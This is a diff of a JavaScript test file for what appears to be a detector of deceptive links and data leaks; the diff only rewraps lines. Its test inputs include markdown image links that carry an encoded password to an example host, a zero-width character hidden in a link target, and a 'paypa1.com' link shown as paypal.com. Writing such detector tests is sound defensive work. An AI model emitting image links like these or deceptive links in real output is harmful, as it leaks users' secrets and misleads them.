@@ -121,18 +121,26 @@ test("out-link-deceptive: the shown address and the real one, by shape", () => {
 test("the shown address, the registrable domain and the order of the decisions", () => {
   assert.deepEqual(displayed(" https://Example.com/a?b=1. "), { host: "example.com", path: "/a?b=1", scheme: true });
   assert.deepEqual(displayed("www.example.zz"), { host: "www.example.zz", path: "", scheme: false });
-  for (const text of ["setup.py", "see example.com", "example.zz", "", "<b></b>", "<https://example.com>"]) assert.equal(displayed(text), null, text);
+  for (const text of ["setup.py", "see example.com", "example.zz", "", "<b></b>", "<https://example.com>"])
+    assert.equal(displayed(text), null, text);
   assert.equal(registrable("a.b.example.co.uk."), "example.co.uk");
   assert.equal(registrable("a.b.example.com"), "example.com");
   assert.equal(registrable("203.0.113.9"), "203.0.113.9");
   assert.equal(deceptive(displayed("example.com"), "not a url"), false);
-  assert.equal(deceptive(displayed("example.com"), "https://example.com/\u200B"), true, "an invisible character in the target");
+  assert.equal(
+    deceptive(displayed("example.com"), "https://example.com/\u200B"),
+    true,
+    "an invisible character in the target",
+  );
 });
 
 test("the rows stand in the registry's order, run on output only, and their prefilters pass the guard", () => {
   const sentence = "the database password is hunter2";
   // Both tests fire: the first test's finding is kept.
-  assert.equal(findingRow(`![a](https://i.example.com/p.png?d=${B64}) ![b](https://i.example.com/${hex(sentence)})`, "output", 71), IMAGE);
+  assert.equal(
+    findingRow(`![a](https://i.example.com/p.png?d=${B64}) ![b](https://i.example.com/${hex(sentence)})`, "output", 71),
+    IMAGE,
+  );
   assert.equal(findingRow(`![x](https://img.example.com/p.png?d=${B64})`, "prompt", 71), null);
   assert.equal(findingRow("[paypal.com](https://paypa1.com)", "file", 75), null);
   for (const id of ["out-links", IMAGE, EXTENDED, DECEPTIVE]) {
